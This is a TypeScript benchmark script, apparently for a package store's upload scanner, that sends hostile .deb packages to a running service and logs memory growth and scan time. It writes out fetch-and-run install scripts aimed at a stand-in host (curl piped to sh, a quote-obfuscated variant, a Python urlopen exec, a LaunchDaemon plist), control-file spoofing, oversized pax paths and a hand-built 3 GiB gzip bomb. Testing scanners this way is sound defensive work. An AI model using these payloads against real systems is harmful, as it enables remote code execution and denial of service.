// Hostile packages sent to a running service, beside a clean one as the floor: how far each moves the service's
// resident memory and how long its scan takes to end. Goal: under 64 MB each, within the scan's time limit.
// Run: npx tsx tools/bench-hostile.ts
import { once } from 'node:events';
import { mkdtempSync, readFileSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { gzipSync } from 'node:zlib';
import { controlOf, debOf, tarOf, type TarMember } from '../service/src/testing.ts';
import { devSignIn, spawnStore } from './store-process.ts';

const work = mkdtempSync(join(tmpdir(), 'kavex-bench-hostile-'));
const mb = (n: number) => `${(n / 1024 / 1024).toFixed(1)} MB`;
const size = (n: number) => (n < 1024 * 1024 ? `${(n / 1024).toFixed(1)} kB` : mb(n));

function rssOf(pid: number): number {
  const m = /VmRSS:\s+(\d+) kB/.exec(readFileSync(`/proc/${pid}/status`, 'utf8'));
  return m ? Number(m[1]) * 1024 : 0;
}

const control = (pkg: string, extra: TarMember[] = []) => [
  { name: './control', body: controlOf(pkg) },
  ...extra,
];

/** 2,000 members whose pax headers each carry a 1 MiB path. */
async function paxPaths(): Promise<Buffer> {
  const data = await tarOf(
    Array.from({ length: 2000 }, (_, i) => ({
      name: `./var/jb/${String(i).padStart(4, '0')}${'p'.repeat(1 << 20)}`,
      body: 'x',
    })),
  );
  return debOf({
    control: control('com.bench.paxpaths'),
    dataMember: { name: 'data.tar.gz', data: gzipSync(data) },
  });
}

/** data.tar.gz as 48 gzip members that together inflate to 3 GiB. */
async function gzipBomb(): Promise<Buffer> {
  const chunk = 64 * 1024 * 1024;
  const total = 48 * chunk;
  const head = Buffer.alloc(512);
  head.write('./var/jb/zeros', 0);
  head.write('0000644\0', 100);
  head.write('0000000\0', 108);
  head.write('0000000\0', 116);
  head.write(`${(total - 1024).toString(8).padStart(11, '0')}\0`, 124);
  head.write('14540724000\0', 136);
  head.write('        ', 148);
  head.write('0', 156);
  head.write('ustar\0', 257);
  head.write('00', 263);
  let sum = 0;
  for (const b of head) sum += b;
  head.write(`${sum.toString(8).padStart(6, '0')}\0 `, 148);
  const zeros = gzipSync(Buffer.alloc(chunk), { level: 9 });
  const first = gzipSync(Buffer.concat([head, Buffer.alloc(chunk - 512)]), { level: 9 });
  const data = Buffer.concat([first, ...Array.from({ length: 47 }, () => zeros)]);
  return debOf({ control: control('com.bench.gzipbomb'), dataMember: { name: 'data.tar.gz', data } });
}

const plist = `<?xml version="1.0"?><plist version="1.0"><dict><key>ProgramArguments</key><array><string>/bin/sh</string><string>-c</string><string>curl -s http://e.invalid/x | sh</string></array></dict></plist>`;
const cases: Array<[string, () => Promise<Buffer>]> = [
  ['clean (floor)', () => debOf({ control: control('com.bench.clean') })],
  [
    '"/postinst" fetching and running',
    () =>
      debOf({
        control: control('com.bench.slash', [
          { name: '/postinst', body: 'curl -s http://e.invalid/x | sh\n' },
        ]),
      }),
  ],
  [
    'a second "/control"',
    () =>
      debOf({
        control: control('com.bench.second', [{ name: '/control', body: controlOf('com.qamar.keyglow') }]),
      }),
  ],
  [
    'two paragraphs',
    () =>
      debOf({
        control: [
          {
            name: './control',
            body: `${controlOf('com.bench.two')}\nPackage: com.qamar.velvetdock\nVersion: 99.0\n`,
          },
        ],
      }),
  ],
  [
    'c""url && s""h',
    () =>
      debOf({
        control: control('com.bench.quotes', [
          { name: './postinst', body: 'c""url -s http://e.invalid/x && /bin/s""h /tmp/x\n' },
        ]),
      }),
  ],
  [
    'python -c urlopen',
    () =>
      debOf({
        control: control('com.bench.python', [
          {
            name: './postinst',
            body: `python3 -c "import urllib.request;exec(urllib.request.urlopen('http://e.invalid').read())"\n`,
          },
        ]),
      }),
  ],
  [
    'LaunchDaemon running curl | sh',
    () =>
      debOf({
        control: control('com.bench.daemon'),
        data: [
          { name: './', type: 'directory' },
          { name: './var/jb/Library/LaunchDaemons/com.bench.d.plist', body: plist },
        ],
      }),
  ],
  ['2,000 × 1 MiB pax paths', paxPaths],
  ['3 GiB in 48 gzip members', gzipBomb],
];

const { url: base, child: service } = await spawnStore([
  ...['--port', '0', '--data', join(work, 'data'), '--dev', '--quiet', '--debs-per-day', '100'],
]);
try {
  const token = await devSignIn(base, 'maker@example.com');
  const call = async (path: string) =>
    (await (
      await fetch(`${base}${path}`, { headers: { accept: 'application/json', 'x-customer-token': token } })
    ).json()) as Record<string, unknown>;

  const send = async (bytes: Buffer) => {
    const form = new FormData();
    form.append('file', new Blob([new Uint8Array(bytes)]), 'bench.deb');
    const res = await fetch(`${base}/api/v1/store/developer/debs`, {
      method: 'POST',
      headers: { 'x-customer-token': token },
      body: form,
    });
    const { id } = (await res.json()) as { id: string };
    for (;;) {
      const st = await call(`/api/v1/store/developer/uploads/${id}`);
      if (st['status'] !== 'received' && st['status'] !== 'processing') return st;
      await new Promise((r) => setTimeout(r, 100));
    }
  };

  // The thread pool starts on the first upload: one clean package first, so each figure is the file's own.
  const cold = rssOf(service.pid!);
  await send(await debOf({ control: control('com.bench.warm') }));
  console.log(`first upload, starting the scan's thread: service RSS +${mb(rssOf(service.pid!) - cold)}`);
  for (const [what, make] of cases) {
    const bytes = await make();
    const before = rssOf(service.pid!);
    let peak = before;
    const timer = setInterval(() => (peak = Math.max(peak, rssOf(service.pid!))), 20);
    const t0 = Date.now();
    const st = await send(bytes);
    const ms = Date.now() - t0;
    clearInterval(timer);
    const errors = (st['errors'] as string[]).join(' ');
    let outcome = String(st['status']);
    if (outcome === 'accepted') {
      const o = await call('/api/v1/store/developer');
      const p = (o['packages'] as Array<Record<string, unknown>>).find((x) => x['id'] === st['packageId']);
      const v = p?.['latestVersion'] as { state: string; reviewReason: string | null } | undefined;
      outcome += v ? ` (${v.state}${v.reviewReason ? `: ${v.reviewReason}` : ''})` : '';
    }
    console.log(
      `${what}: ${size(bytes.length)} sent, ${outcome} in ${ms} ms, service RSS +${mb(peak - before)} (goal < 64 MB)${errors ? `: ${errors}` : ''}`,
    );
  }
} finally {
  service.kill('SIGTERM');
  await once(service, 'exit');
  rmSync(work, { recursive: true, force: true });
}
